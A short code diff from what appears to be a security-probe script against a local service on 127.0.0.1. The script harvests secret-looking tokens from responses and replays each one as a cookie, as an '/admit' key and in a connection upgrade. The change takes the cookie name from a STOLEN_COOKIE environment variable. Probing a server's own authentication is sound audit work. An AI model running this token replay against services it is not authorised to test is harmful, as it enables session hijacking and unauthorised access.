@@ -88,7 +88,8 @@ report.upgrades.push(await upgrade({}));
 // Anything that looks like a secret, in anything that came back.
 const candidates = [...new Set(seen.join(' ').match(/[A-Za-z0-9_-]{16,}/g) ?? [])].slice(0, 40);
 for (const candidate of candidates) {
-  const cookie = 'tavo-host=' + candidate;
+  // Under the name the user's cookie has: a name is no secret, any listener on 127.0.0.1 sees it.
+  const cookie = process.env.STOLEN_COOKIE.split('=')[0] + '=' + candidate;
   report.pages['/ with ' + candidate] = await get('/', { cookie });
   report.admits.push(await get('/admit?key=' + encodeURIComponent(candidate)));
   report.upgrades.push(await upgrade({ origin, cookie }));
